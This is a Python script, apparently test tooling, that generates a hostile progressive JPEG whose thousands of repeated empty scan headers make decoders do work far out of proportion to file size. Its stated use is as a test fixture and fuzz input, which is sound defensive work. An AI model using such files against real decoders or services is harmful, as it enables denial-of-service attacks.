"""Writes a hostile progressive JPEG: one DC scan over a large grey frame, then the same scan
header again and again with no data behind it. Each header is 10 bytes, yet a decoder that runs
every scan visits every block of the frame once more: the work grows with scans x blocks, not
with the bytes. The file in tests/fixtures/images and the jpeg fuzz corpus is its default output.
With "arithmetic" the frame is arithmetic-coded, which spends next to nothing on a flat block:
its first scan's data is empty too.
Usage: make-repeated-scans-jpeg.py FILE [SIDE [REPEATS [arithmetic]]]   (defaults 8000, 3000, Huffman)
"""
import struct
import sys

path = sys.argv[1]
side = int(sys.argv[2]) if len(sys.argv) > 2 else 8000
repeats = int(sys.argv[3]) if len(sys.argv) > 3 else 3000
arithmetic = len(sys.argv) > 4 and sys.argv[4] == "arithmetic"


def segment(marker, body):
    return bytes([0xFF, marker]) + struct.pack(">H", len(body) + 2) + body


quantisation = segment(0xDB, bytes([0]) + bytes([1]) * 64)
frame = segment(0xCA if arithmetic else 0xC2, struct.pack(">BHHB", 8, side, side, 1) + bytes([1, 0x11, 0]))
dc_scan = segment(0xDA, bytes([1, 1, 0x00, 0, 0, 0x00]))
if arithmetic:
    dc_table, dc_data = b"", b""
else:
    # A DC table with one code, a single bit 0 for "no difference": one bit a block.
    dc_table = segment(0xC4, bytes([0x00, 1] + [0] * 15 + [0]))
    blocks = ((side + 7) // 8) ** 2
    dc_data = bytes((blocks + 7) // 8)

with open(path, "wb") as f:
    f.write(b"\xFF\xD8" + quantisation + frame + dc_table + dc_scan + dc_data + dc_scan * repeats + b"\xFF\xD9")
